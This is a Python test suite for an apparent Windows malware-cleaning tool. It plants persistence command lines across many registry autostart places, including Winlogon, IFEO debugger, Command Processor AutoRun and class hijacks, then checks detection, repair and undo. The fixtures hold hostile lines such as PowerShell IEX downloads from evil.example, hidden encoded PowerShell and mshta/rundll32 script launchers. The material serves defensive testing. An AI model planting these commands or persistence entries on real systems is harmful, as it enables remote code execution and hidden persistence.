"""The other places Windows starts a command line from, end to end.

The family's command lines are planted at every place of the table of
autostart places (machine keys in both registry views, SYSTEM keys of a
control set, the current user's hive and a second user's hive), each beside
the genuine data Windows or a vendor keeps there, with genuine look-alikes at
the same places. One prefix for the whole class: plant, detect (exit 10,
every place named, nothing changed), clean (every place repaired as the
table says: values deleted, the family's own keys deleted, the family's part
stripped from values Windows needs or their default written back), detect
again (exit 2), and /u with the cleaning's journal puts back exactly what was
there.
"""
import os
import shutil
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(__file__))
import reglib  # noqa: E402
import reportlib  # noqa: E402
import scanslib as s  # noqa: E402
import winelib  # noqa: E402

REG_SZ, REG_EXPAND_SZ, REG_DWORD = reglib.REG_SZ, reglib.REG_EXPAND_SZ, reglib.REG_DWORD
machine = reglib.machine
U1, U2 = s.CURRENT_USER, s.EXTRA_USER

# The family's command lines, one content test each.
MSHTA_JS = 'mshta javascript:a=new ActiveXObject("WScript.Shell");a.Run("calc",0,false);close()'
RUNDLL = 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication ";document.write();close();'
PS_DOWNLOAD = "powershell.exe -nop -c \"IEX (New-Object Net.WebClient).DownloadString('http://evil.example/p')\""
PS_ENCODED = "powershell -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAKQA="
CMD_DOWNLOAD = ("cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
                ".DownloadString('http://evil.example/x')\"")
MSHTA_VB = 'C:\\Windows\\System32\\mshta.exe vbscript:CreateObject("WScript.Shell").Run("calc")(window.close)'
WSCRIPT_ENCODED = "wscript.exe //E:jscript.encode C:\\Users\\Public\\x.txt"
CMD_MSHTA = "cmd /c mshta javascript:close()"
QUOTED_RUNDLL = '"C:\\Windows\\System32\\rundll32.exe" javascript:"\\..\\mshtml,RunHTMLApplication ";close()'

# Genuine data at the same places.
PS_SCRIPT = "powershell.exe -ExecutionPolicy Bypass -File C:\\Scripts\\logon.ps1"
DOSKEY = "doskey /macrofile=C:\\Tools\\macros.txt"
WINDBG = '"C:\\Program Files\\Debugging Tools\\windbg.exe" -g'
VENDOR_LOGON = "C:\\Program Files\\Vendor\\logon.exe"
AGENT = '"C:\\Program Files\\Agent\\agent.exe"'
USERINIT = "C:\\windows\\system32\\userinit.exe,"
HTA_DEFAULT = ("C:\\windows\\System32\\mshta.exe \"%1\" {1E460BD7-F1C3-4B2E-88BF-4E770A288AF5}%U"
               "{1E460BD7-F1C3-4B2E-88BF-4E770A288AF5} %*")
FAMILY_GUID = "{5A1C3E2B-7D44-4F0A-9C1E-3B6E8D2F1A90}"
GENUINE_GUID = "{89820200-ECBD-11cf-8B85-00AA005B4383}"

CV = "Software\\Microsoft\\Windows\\CurrentVersion"
NTCV = "Software\\Microsoft\\Windows NT\\CurrentVersion"
WINLOGON = NTCV + "\\Winlogon"
IFEO = NTCV + "\\Image File Execution Options"
SILENT_EXIT = NTCV + "\\SilentProcessExit"
COMMAND_PROCESSOR = "Software\\Microsoft\\Command Processor"
ACTIVE_SETUP = "Software\\Microsoft\\Active Setup\\Installed Components"
RUN_ONCE_EX = CV + "\\RunOnceEx"
TS_RUN = NTCV + "\\Terminal Server\\Install\\Software\\Microsoft\\Windows\\CurrentVersion\\Run"
STARTUP_REG = "Software\\Microsoft\\Shared Tools\\MSConfig\\startupreg"
CONTROL_SET = "ControlSet001\\Control"
CONTROL = "SYSTEM\\" + CONTROL_SET


def user(sid, sub):
    return reglib.user(sid, sub)


# The snapshot roots: (name, native path, view).
ROOTS = [
    ("winlogon64", machine(WINLOGON), 64),
    ("winlogon32", machine(WINLOGON), 32),
    ("cmdproc64", machine(COMMAND_PROCESSOR), 64),
    ("cmdproc32", machine(COMMAND_PROCESSOR), 32),
    ("ifeo64", machine(IFEO), 64),
    ("silent64", machine(SILENT_EXIT), 64),
    ("activesetup64", machine(ACTIVE_SETUP), 64),
    ("runonceex64", machine(RUN_ONCE_EX), 64),
    ("tsrun64", machine(TS_RUN), 64),
    ("startupreg64", machine(STARTUP_REG), 64),
    ("exefile", machine("Software\\Classes\\exefile"), 64),
    ("htafile", machine("Software\\Classes\\htafile"), 64),
    ("setup", machine("SYSTEM\\Setup"), 64),
    ("control", machine(CONTROL + "\\SafeBoot"), 64),
    ("bootverify", machine(CONTROL + "\\BootVerificationProgram"), 64),
    ("u1windows", user(U1, NTCV + "\\Windows"), 64),
    ("u1env", user(U1, "Environment"), 64),
    ("u1winlogon", user(U1, WINLOGON), 64),
    ("u1policy", user(U1, CV + "\\Policies\\System"), 64),
    ("u1classes", user(U1, "Software\\Classes"), 64),
    ("u2classes", user(U2, "Software\\Classes"), 64),
    ("u1desktop", user(U1, "Control Panel\\Desktop"), 64),
    ("u1cmdproc", user(U1, COMMAND_PROCESSOR), 64),
    ("u1activesetup", user(U1, ACTIVE_SETUP), 64),
    ("u2cmdproc", user(U2, COMMAND_PROCESSOR), 64),
    ("u2activesetup", user(U2, ACTIVE_SETUP), 64),
]


def infection_plan(system=None):
    """The plant; `system` names the key that stands for SYSTEM (an offline
    installation's SYSTEM hive is saved from it)."""
    p = reglib.Plan()
    sys_key = (lambda sub: machine(system + "\\" + sub)) if system else (lambda sub: machine("SYSTEM\\" + sub))
    p.user_hive(U2, s.EXTRA_PROFILE)
    v = lambda path, name, data, view=64, type_=REG_SZ: p.value(path, name, type_, data, view=view)  # noqa: E731
    # Winlogon: the family appended to genuine lists, and alone in the 32-bit view.
    v(machine(WINLOGON), "Userinit", USERINIT + VENDOR_LOGON + "," + MSHTA_JS + "," + AGENT + ",")
    v(machine(WINLOGON), "Shell", "explorer.exe " + PS_ENCODED)
    v(machine(WINLOGON), "Userinit", MSHTA_JS, 32)
    v(machine(WINLOGON), "Taskman", RUNDLL, 32)
    # The command processor: the family in the machine's 64-bit view and the
    # second user's hive, genuine in the 32-bit view and the current user's.
    v(machine(COMMAND_PROCESSOR), "AutoRun", CMD_DOWNLOAD, 64, REG_EXPAND_SZ)
    v(machine(COMMAND_PROCESSOR), "CompletionChar", reglib.dword(9), 64, REG_DWORD)
    v(machine(COMMAND_PROCESSOR), "AutoRun", DOSKEY, 32)
    v(user(U1, COMMAND_PROCESSOR), "AutoRun", PS_SCRIPT)
    v(user(U2, COMMAND_PROCESSOR), "AutoRun", DOSKEY + " & " + CMD_MSHTA)
    # Image hijacks: the Debugger goes, the key's other values stay; a real debugger stays.
    v(machine(IFEO + "\\sethc.exe"), "Debugger", QUOTED_RUNDLL)
    v(machine(IFEO + "\\sethc.exe"), "MitigationOptions", reglib.dword(0x100), 64, REG_DWORD)
    v(machine(IFEO + "\\devenv.exe"), "Debugger", WINDBG)
    # Silent process exit: the family's monitor goes with its flag; a genuine one stays.
    v(machine(SILENT_EXIT + "\\notepad.exe"), "MonitorProcess", PS_DOWNLOAD)
    v(machine(SILENT_EXIT + "\\notepad.exe"), "ReportingMode", reglib.dword(1), 64, REG_DWORD)
    v(machine(IFEO + "\\notepad.exe"), "GlobalFlag", reglib.dword(0x200), 64, REG_DWORD)
    v(machine(SILENT_EXIT + "\\calc.exe"), "MonitorProcess", "C:\\Tools\\exit-report.exe")
    v(machine(IFEO + "\\calc.exe"), "GlobalFlag", reglib.dword(0x202), 64, REG_DWORD)
    # Active Setup: the family's component and its users' markers; a genuine component.
    v(machine(ACTIVE_SETUP + "\\" + FAMILY_GUID), "StubPath", WSCRIPT_ENCODED)
    v(machine(ACTIVE_SETUP + "\\" + FAMILY_GUID), "Version", "1,0,0,0")
    v(machine(ACTIVE_SETUP + "\\" + GENUINE_GUID), "StubPath", "C:\\Windows\\System32\\ie4uinit.exe -UserConfig")
    v(user(U1, ACTIVE_SETUP + "\\" + FAMILY_GUID), "Version", "1,0,0,0")
    v(user(U2, ACTIVE_SETUP + "\\" + FAMILY_GUID), "Version", "1,0,0,0")
    v(user(U2, ACTIVE_SETUP + "\\" + GENUINE_GUID), "Version", "1,0,0,0")
    # RunOnceEx: a section holding only the family's entry goes with it.
    v(machine(RUN_ONCE_EX + "\\0001"), "1", MSHTA_VB)
    v(machine(RUN_ONCE_EX + "\\0002"), "1", "C:\\Setup\\step.exe /quiet")
    v(machine(TS_RUN), "Sync", CMD_DOWNLOAD)
    v(machine(TS_RUN), "Vendor", VENDOR_LOGON)
    # A disabled run entry the system configuration tool keeps.
    v(machine(STARTUP_REG + "\\Updater"), "command", RUNDLL)
    v(machine(STARTUP_REG + "\\Updater"), "item", "Updater")
    v(machine(STARTUP_REG + "\\Backup"), "command", "C:\\Program Files\\Backup\\backup.exe /tray")
    # The machine's program classes.
    v(machine("Software\\Classes\\exefile\\shell\\open\\command"), "", MSHTA_VB)
    v(machine("Software\\Classes\\htafile\\shell\\open\\command"), "", MSHTA_JS)
    # SYSTEM.
    v(sys_key("Setup"), "CmdLine", PS_DOWNLOAD)
    v(sys_key("Setup"), "SetupType", reglib.dword(2), 64, REG_DWORD)
    v(sys_key(CONTROL_SET + "\\SafeBoot"), "AlternateShell", "cmd.exe " + CMD_MSHTA)
    v(sys_key(CONTROL_SET + "\\BootVerificationProgram"), "ImagePath", PS_ENCODED)
    # The current user's places.
    v(user(U1, NTCV + "\\Windows"), "Load", WSCRIPT_ENCODED)
    v(user(U1, NTCV + "\\Windows"), "Run", "C:\\Tools\\tray.exe " + RUNDLL)
    v(user(U1, "Environment"), "UserInitMprLogonScript", PS_ENCODED)
    v(user(U1, "Environment"), "TEMP", "%USERPROFILE%\\Temp", 64, REG_EXPAND_SZ)
    v(user(U1, WINLOGON), "Shell", CMD_MSHTA)
    v(user(U1, CV + "\\Policies\\System"), "Shell", MSHTA_VB)
    v(user(U1, "Software\\Classes\\ms-settings\\shell\\open\\command"), "", PS_DOWNLOAD)
    v(user(U1, "Software\\Classes\\ms-settings\\shell\\open\\command"), "DelegateExecute", "")
    v(user(U1, "Software\\Classes\\mscfile\\shell\\open\\command"), "", RUNDLL)
    v(user(U1, "Software\\Classes\\txtfile\\shell\\open\\command"), "", "C:\\Tools\\editor.exe \"%1\"")
    v(user(U2, "Software\\Classes\\txtfile\\shell\\open\\command"), "", PS_SCRIPT + " \"%1\"")
    v(user(U1, "Control Panel\\Desktop"), "SCRNSAVE.EXE", PS_ENCODED)
    v(user(U1, "Control Panel\\Desktop"), "Wallpaper", "C:\\Pictures\\hills.jpg")
    return p


# What the cleaning leaves: root -> {(relative key, value): data or None (gone)}; keys gone.
def text(data, type_=REG_SZ):
    return (type_, reglib.sz(data))


CHANGED_VALUES = {
    ("winlogon64", "", "Userinit"): text(USERINIT + VENDOR_LOGON + "," + AGENT + ","),
    ("winlogon64", "", "Shell"): text("explorer.exe"),
    ("winlogon32", "", "Userinit"): text(USERINIT),
    ("winlogon32", "", "Taskman"): None,
    ("cmdproc64", "", "AutoRun"): None,
    ("u2cmdproc", "", "AutoRun"): text(DOSKEY),
    ("ifeo64", "sethc.exe", "Debugger"): None,
    ("ifeo64", "notepad.exe", "GlobalFlag"): None,
    ("tsrun64", "", "Sync"): None,
    ("exefile", "shell\\open\\command", ""): text('"%1" %*'),
    ("htafile", "shell\\open\\command", ""): text(HTA_DEFAULT),
    ("setup", "", "CmdLine"): text(""),
    ("setup", "", "SetupType"): (REG_DWORD, reglib.dword(0)),
    ("control", "", "AlternateShell"): text("cmd.exe"),
    ("u1windows", "", "Load"): None,
    ("u1windows", "", "Run"): text("C:\\Tools\\tray.exe"),
    ("u1env", "", "UserInitMprLogonScript"): None,
    ("u1winlogon", "", "Shell"): None,
    ("u1policy", "", "Shell"): None,
    ("u1desktop", "", "SCRNSAVE.EXE"): None,
}
REMOVED_KEYS = {
    ("silent64", "notepad.exe"), ("activesetup64", FAMILY_GUID), ("runonceex64", "0001"),
    ("startupreg64", "Updater"), ("bootverify", ""), ("u1classes", "ms-settings"), ("u1classes", "mscfile"),
    ("u1activesetup", FAMILY_GUID), ("u2activesetup", FAMILY_GUID),
}
PLACES = {
    "Winlogon Userinit", "Winlogon Shell", "Winlogon Taskman", "Command Processor AutoRun",
    "Image File Execution Options Debugger", "SilentProcessExit MonitorProcess", "Active Setup StubPath",
    "RunOnceEx", "Terminal Server Run", "MSConfig startupreg", "exefile open command", "htafile open command",
    "Setup CmdLine", "SafeBoot AlternateShell", "BootVerificationProgram", "Windows Load", "Windows Run",
    "UserInitMprLogonScript", "Policies System Shell", "User class open command", "Screen saver",
}


def expected_after(before):
    after = {name: {rel: reglib.Key() for rel in keys} for name, keys in before.items()}
    for name, keys in before.items():
        for rel, key in keys.items():
            after[name][rel].values = dict(key.values)
    for (name, rel, value), data in CHANGED_VALUES.items():
        if data is None:
            after[name][rel].values.pop(value)
        else:
            after[name][rel].values[value] = data
    for name, rel in REMOVED_KEYS:
        for sub in [k for k in after[name] if k == rel or k.startswith(rel + "\\") or rel == ""]:
            del after[name][sub]
    return after


def differences(expected, actual):
    """Readable lines: every root where `actual` differs from `expected` in its keys or values."""
    return ["%s: %s" % (name, line) for name in expected
            for line in reglib.diff(expected[name], actual[name], ignore_security=True)]


def take(prefix):
    return dict(zip([r[0] for r in ROOTS], reglib.snapshots(prefix, [(path, view) for _, path, view in ROOTS])))


class Runs:
    """A class's prefix and the folders its runs work in."""

    @classmethod
    def tearDownClass(cls):
        cls.prefix.close()
        if not os.environ.get("DREVANIX_KEEP_PREFIX"):
            shutil.rmtree(cls.work, True)

    @classmethod
    def new_dir(cls, name):
        path = os.path.join(cls.work, name)
        os.makedirs(path)
        return path


class AutostartPlaces(Runs, unittest.TestCase):
    maxDiff = None
    @classmethod
    def setUpClass(cls):
        cls.prefix = winelib.Prefix.clone("autostart-places")
        try:
            cls.work = tempfile.mkdtemp(prefix="drevanix-autostart-")
            reglib.plant(cls.prefix, infection_plan())
            cls.before = take(cls.prefix)
            cls.detection = cls.prefix.run_program(["/s"], cwd=cls.new_dir("detect"))
            cls.after_detection = take(cls.prefix)
            clean_dir = cls.new_dir("clean")
            cls.cleaning = cls.prefix.run_program([], cwd=clean_dir)
            cls.after_cleaning = take(cls.prefix)
            cls.again = cls.prefix.run_program(["/s"], cwd=cls.new_dir("again"))
            journal = os.path.join(clean_dir, reportlib.report_of(cls.cleaning)["run"]["undo_journal"])
            cls.undo = cls.prefix.run_program(["/u", reportlib.windows_path(journal)], cwd=cls.new_dir("undo"))
            cls.after_undo = take(cls.prefix)
        except BaseException:
            cls.prefix.close()
            raise



    def test_detection_names_every_place_and_changes_nothing(self):
        self.assertEqual(self.detection.code, 10, self.detection.output)
        report = reportlib.report_of(self.detection)
        found = {f.get("place") for f in report["findings"] if f["scan"] == "autostart_places"}
        self.assertEqual(found, PLACES)
        records = self.detection.log_text()
        for place in PLACES:
            self.assertIn("(%s)" % place, records)
        self.assertEqual(differences(self.before, self.after_detection), [])

    def test_cleaning_repairs_each_place_and_keeps_genuine_data(self):
        # Removed, and the restart the cleaning asks for is made (no /r).
        self.assertEqual(self.cleaning.code, 5, self.cleaning.output)
        self.assertEqual(differences(expected_after(self.before), self.after_cleaning), [])

    def test_nothing_is_found_after_the_cleaning(self):
        self.assertEqual(self.again.code, 2, self.again.log_text())

    def test_undo_puts_back_exactly_what_was_there(self):
        self.assertEqual(self.undo.code, 0, self.undo.output)
        self.assertEqual(differences(self.before, self.after_undo), [])


class PolicyScripts(unittest.TestCase):
    """A Group Policy script is found by its command (script and parameters
    joined) and reported, never removed: its policy file would put the
    registry copy back at the next refresh. The cleaning says where to remove
    it and fails; nothing is changed, a genuine script beside it included."""

    SCRIPTS = machine(CV + "\\Group Policy\\Scripts\\Startup\\0")
    LOGON = user(U1, CV + "\\Group Policy\\Scripts\\Logon\\0")

    def test_reported_not_removed(self):
        prefix = winelib.Prefix.clone("autostart-policy")
        self.addCleanup(prefix.close)
        work = tempfile.mkdtemp(prefix="drevanix-policy-")
        self.addCleanup(shutil.rmtree, work, True)
        p = reglib.Plan()
        p.value(self.SCRIPTS + "\\0", "Script", REG_SZ, "powershell.exe", view=64)
        p.value(self.SCRIPTS + "\\0", "Parameters", REG_SZ, PS_ENCODED[len("powershell "):], view=64)
        p.value(self.SCRIPTS + "\\1", "Script", REG_SZ, "C:\\Scripts\\mount-shares.cmd", view=64)
        p.value(self.SCRIPTS + "\\1", "Parameters", REG_SZ, "/quiet", view=64)
        p.value(self.LOGON + "\\0", "Script", REG_SZ, "powershell.exe", view=64)
        p.value(self.LOGON + "\\0", "Parameters", REG_SZ, "-File C:\\Scripts\\logon.ps1", view=64)
        reglib.plant(prefix, p)
        roots = [(self.SCRIPTS, 64), (self.LOGON, 64)]
        before = reglib.snapshots(prefix, roots)
        runs = {}
        for name, args in (("detect", ["/s"]), ("clean", ["/r"])):
            os.makedirs(os.path.join(work, name))
            runs[name] = prefix.run_program(args, cwd=os.path.join(work, name))
        self.assertEqual(runs["detect"].code, 10, runs["detect"].output)
        found = [f for f in reportlib.report_of(runs["detect"])["findings"] if f["scan"] == "autostart_places"]
        self.assertEqual([(f["place"], f["key"]) for f in found],
                         [("Group Policy script", "\\Registry\\Machine\\SOFTWARE\\Microsoft\\Windows\\"
                           "CurrentVersion\\Group Policy\\Scripts\\Startup\\0\\0")])
        self.assertEqual(runs["clean"].code, 10, runs["clean"].output)
        self.assertIn("ERROR: Not removing the Group Policy script [", runs["clean"].log_text())
        self.assertEqual([reglib.diff(a, b) for a, b in zip(before, reglib.snapshots(prefix, roots))], [[], []])


# ---- the same plant in a Windows that is not running ------------------------------------
USERS = "\\Registry\\User"
SYSTEM_BUILD = "SOFTWARE\\DrevanixSystemBuild"
DISK_GUID = "0d3c2b1a-9e8f-4a7b-8c6d-5e4f3a2b1c0d"


def offline_root(path, view):
    """Where a snapshot root of the live machine lies in the offline
    installation's hive files: (hive file, path below its root)."""
    for prefix in ("\\Registry\\Machine\\Software\\", "\\Registry\\Machine\\SOFTWARE\\"):
        if path.startswith(prefix):
            rest = path[len(prefix):]
            return "SOFTWARE", ("Wow6432Node\\" + rest) if view == 32 else rest
    if path.startswith("\\Registry\\Machine\\SYSTEM\\"):
        return "SYSTEM", path[len("\\Registry\\Machine\\SYSTEM\\"):]
    for sid in (U1, U2):
        head = USERS + "\\" + sid + "\\"
        if path.startswith(head):
            rest = path[len(head):]
            if rest.lower().startswith("software\\classes"):
                return sid + "_Classes", rest[len("software\\classes") + 1:]
            return sid, rest
    raise ValueError(path)


class OfflineAutostartPlaces(Runs, unittest.TestCase):
    """/o: the same plant in an offline installation's SOFTWARE, SYSTEM and
    profile hives, saved from the prefix; the live machine is not touched."""
    maxDiff = None

    @classmethod
    def setUpClass(cls):
        cls.prefix = p = winelib.Prefix.clone("autostart-offline")
        cls.disk = os.path.join(winelib.CLONES, "autostart-offline-disk")
        shutil.rmtree(cls.disk, ignore_errors=True)
        config = os.path.join(cls.disk, "Windows", "System32", "config")
        os.makedirs(config)
        os.makedirs(os.path.join(cls.disk, "Windows", "SysWOW64"))
        cls.work = tempfile.mkdtemp(prefix="drevanix-autostart-offline-")
        try:
            reglib.plant(p, infection_plan(SYSTEM_BUILD))
            build = p.drive_c("autostart-build")
            os.makedirs(build)
            save = reglib.Plan().save(machine(SYSTEM_BUILD), "C:\\autostart-build\\SYSTEM", view=64)
            save.delete_tree(machine(SYSTEM_BUILD), view=64)
            save.save(machine("SOFTWARE"), "C:\\autostart-build\\SOFTWARE", view=64)
            for sid in (U1, U2):
                save.save(user(sid, "Software\\Classes"), "C:\\autostart-build\\%s.classes" % sid, view=64)
                save.save(USERS + "\\" + sid, "C:\\autostart-build\\%s.full" % sid, view=64)
            reglib.run_plan(p, save)
            for sid in (U1, U2):
                reglib.run_plan(p, reglib.Plan().load("DrevanixBuild", "C:\\autostart-build\\%s.full" % sid)
                                .delete_tree(USERS + "\\DrevanixBuild\\Software\\Classes", view=64)
                                .save(USERS + "\\DrevanixBuild", "C:\\autostart-build\\%s.user" % sid, view=64)
                                .unload("DrevanixBuild"))
            with open(os.path.join(build, "SOFTWARE"), encoding="utf-8") as f:
                software = f.read().split("\n")
            for i, line in enumerate(software):
                if line.startswith('"MachineGuid"='):
                    software[i] = '"MachineGuid"="%s"' % DISK_GUID
            cls.hive_files = {"SOFTWARE": os.path.join(config, "SOFTWARE"), "SYSTEM": os.path.join(config, "SYSTEM")}
            with open(cls.hive_files["SOFTWARE"], "w", encoding="utf-8") as f:
                f.write("\n".join(software))
            shutil.copyfile(os.path.join(build, "SYSTEM"), cls.hive_files["SYSTEM"])
            homes = {U1: "users\\" + windows_user_name(p), U2: s.EXTRA_PROFILE[3:]}
            for sid in (U1, U2):
                home = os.path.join(cls.disk, *homes[sid].split("\\"))
                cls.hive_files[sid] = os.path.join(home, "NTUSER.DAT")
                cls.hive_files[sid + "_Classes"] = os.path.join(home, "AppData", "Local", "Microsoft", "Windows",
                                                                "UsrClass.dat")
                os.makedirs(os.path.dirname(cls.hive_files[sid + "_Classes"]))
                shutil.copyfile(os.path.join(build, sid + ".user"), cls.hive_files[sid])
                shutil.copyfile(os.path.join(build, sid + ".classes"), cls.hive_files[sid + "_Classes"])
            shutil.rmtree(build)
            os.symlink(cls.disk, os.path.join(p.path, "dosdevices", "d:"))
            cls.roots = [(name, offline_root(path, view)) for name, path, view in ROOTS]
            cls.live_before = take(p)
            cls.before = cls.hive_state()
            cls.detection = p.run_program(["/o", "D:\\Windows", "/s"], cwd=cls.new_dir("detect"))
            cls.after_detection = cls.hive_state()
            saved = cls.new_dir("saved")
            cls.cleaning = p.run_program(["/o", "D:\\Windows"], cwd=cls.new_dir("clean"),
                                         program=winelib.SEAMS_PROGRAM,
                                         env={"DREVANIX_SEAM_SAVE_MOUNTS": reglib._windows_path(saved)})
            for name, path in cls.hive_files.items():
                copy = os.path.join(saved, name + ".hive")
                if os.path.exists(copy):
                    shutil.copyfile(copy, path)
            cls.after_cleaning = cls.hive_state()
            cls.again = p.run_program(["/o", "D:\\Windows", "/s"], cwd=cls.new_dir("again"))
            cls.live_after = take(p)
        except BaseException:
            p.close()
            raise

    @classmethod
    def tearDownClass(cls):
        super().tearDownClass()
        if not os.environ.get("DREVANIX_KEEP_PREFIX"):
            shutil.rmtree(cls.disk, ignore_errors=True)


    @classmethod
    def hive_state(cls):
        """The snapshot roots as the hive files hold them, each file mounted
        for the moment at a scratch name."""
        plan, unplan = reglib.Plan(), reglib.Plan()
        for name, path in cls.hive_files.items():
            plan.load("DrevanixCheck." + name, reglib._windows_path(path))
            unplan.unload("DrevanixCheck." + name)
        reglib.run_plan(cls.prefix, plan)
        try:
            snaps = reglib.snapshots(cls.prefix, [
                (USERS + "\\DrevanixCheck." + hive + ("\\" + rel if rel else ""), 64) for _, (hive, rel) in cls.roots])
        finally:
            reglib.run_plan(cls.prefix, unplan)
        return dict(zip([name for name, _ in cls.roots], snaps))

    def test_detection_names_every_place_and_changes_nothing(self):
        self.assertEqual(self.detection.code, 10, self.detection.output)
        report = reportlib.report_of(self.detection)
        found = {f.get("place") for f in report["findings"] if f["scan"] == "autostart_places"}
        self.assertEqual(found, PLACES)
        self.assertEqual(differences(self.before, self.after_detection), [])

    def test_cleaning_repairs_the_installation_as_it_does_a_running_one(self):
        self.assertEqual(self.cleaning.code, 0, self.cleaning.output)
        self.assertEqual(differences(expected_after(self.before), self.after_cleaning), [])
        self.assertEqual(self.again.code, 2, self.again.log_text())

    def test_the_live_machine_is_not_touched(self):
        self.assertEqual(differences(self.live_before, self.live_after), [])


def windows_user_name(prefix):
    return [u for u in os.listdir(prefix.drive_c("users")) if u != "Public"][0]


if __name__ == "__main__":
    unittest.main()
